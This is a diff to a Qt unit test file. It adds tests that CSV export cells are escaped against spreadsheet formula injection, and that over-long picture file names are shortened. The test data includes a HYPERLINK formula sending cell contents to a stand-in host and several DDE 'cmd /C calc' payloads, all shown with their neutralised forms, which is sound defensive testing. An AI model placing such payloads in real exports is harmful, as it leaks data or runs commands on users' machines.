@@ -1,9 +1,11 @@
-// The shared constant tables: colours, playback-speed labels and codes, file-name characters.
+// The shared constant tables: colours, playback-speed labels and codes, file-name characters;
+// the CSV cell rule and picture file names that every export uses.
 #include <QColor>
 #include <QtTest>
 
 #include "color_table.h"
 #include "common_constants.h"
+#include "csv_text.h"
 
 namespace {
 
@@ -37,6 +39,10 @@ private slots:
     void speedTables_data();
     void speedTables();
     void fileNameChars();
+    void csvCells_data();
+    void csvCells();
+    void longPictureNames_data();
+    void longPictureNames();
 };
 
 // A sample of entries; equal colours under different indexes stay separate entries.
@@ -117,6 +123,61 @@ void TstCommonConstants::fileNameChars()
 {
     QCOMPARE(QString::fromStdString(INVALID_FILENAME_CHARS), QString("\\/:*?\"<>|"));
     QCOMPARE(INVALID_FILENAME_CHARS.size(), size_t(9));
+}
+
+void TstCommonConstants::csvCells_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QString>("cell");
+    QTest::newRow("=") << "=1+1" << "'=1+1";
+    QTest::newRow("= with quotes") << "=HYPERLINK(\"http://evil.example/?\"&A1,\"Open\")"
+                                   << "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Open\"\")\"";
+    QTest::newRow("+") << "+cmd|' /C calc'!A0" << "'+cmd|' /C calc'!A0";
+    QTest::newRow("-") << "-2+3+cmd|' /C calc'!A0" << "'-2+3+cmd|' /C calc'!A0";
+    QTest::newRow("@") << "@SUM(1+1)*cmd|' /C calc'!A0" << "'@SUM(1+1)*cmd|' /C calc'!A0";
+    QTest::newRow("tab") << "\t=1+1" << "'\t=1+1";
+    QTest::newRow("carriage return") << "\r=1+1" << "\"'\r=1+1\"";
+    QTest::newRow("sign and text") << "+86 138 0000" << "'+86 138 0000";
+    QTest::newRow("lone sign") << "-" << "-";
+    QTest::newRow("dashes") << "--" << "--";
+    QTest::newRow("sign and point") << "-1." << "'-1.";
+    QTest::newRow("negative number") << "-12" << "-12";
+    QTest::newRow("signed decimal") << "+3.5" << "+3.5";
+    QTest::newRow("number") << "42" << "42";
+    QTest::newRow("speed") << "60km/h" << "60km/h";
+    QTest::newRow("time") << "2026-03-31 09:59:59" << "2026-03-31 09:59:59";
+    QTest::newRow("path") << "/tmp/x/Image/1.jpg" << "/tmp/x/Image/1.jpg";
+    QTest::newRow("empty") << "" << "";
+    QTest::newRow("formula character inside") << "a=b+c@d" << "a=b+c@d";
+    QTest::newRow("comma") << "Gate, north" << "\"Gate, north\"";
+    QTest::newRow("leading space") << " =1" << " =1";
+}
+
+void TstCommonConstants::csvCells()
+{
+    QFETCH(QString, text);
+    QFETCH(QString, cell);
+    QCOMPARE(CsvField(text), cell);
+}
+
+void TstCommonConstants::longPictureNames_data()
+{
+    QTest::addColumn<QString>("name");
+    QTest::addColumn<QString>("file");
+    QTest::newRow("300 characters") << QString(296, 'a') + ".jpg" << QString(236, 'a') + ".jpg";
+    QTest::newRow("long tail, no extension") << "x." + QString(300, 'b') << "x." + QString(238, 'b');
+    QTest::newRow("two-byte characters") << QString(200, QChar(0x4e2d)) + ".png" << QString(78, QChar(0x4e2d)) + ".png";
+    QTest::newRow("fits") << QString(236, 'c') + ".jpg" << QString(236, 'c') + ".jpg";
+}
+
+// A name the file system would refuse is shortened before its extension.
+void TstCommonConstants::longPictureNames()
+{
+    QFETCH(QString, name);
+    QFETCH(QString, file);
+    QCOMPARE(SafeFileName(name), file);
+    QSet<QString> taken{file.toLower()};
+    QVERIFY(DistinctFileName(file, taken).toLocal8Bit().size() <= 255);
 }
 
 QTEST_GUILESS_MAIN(TstCommonConstants)
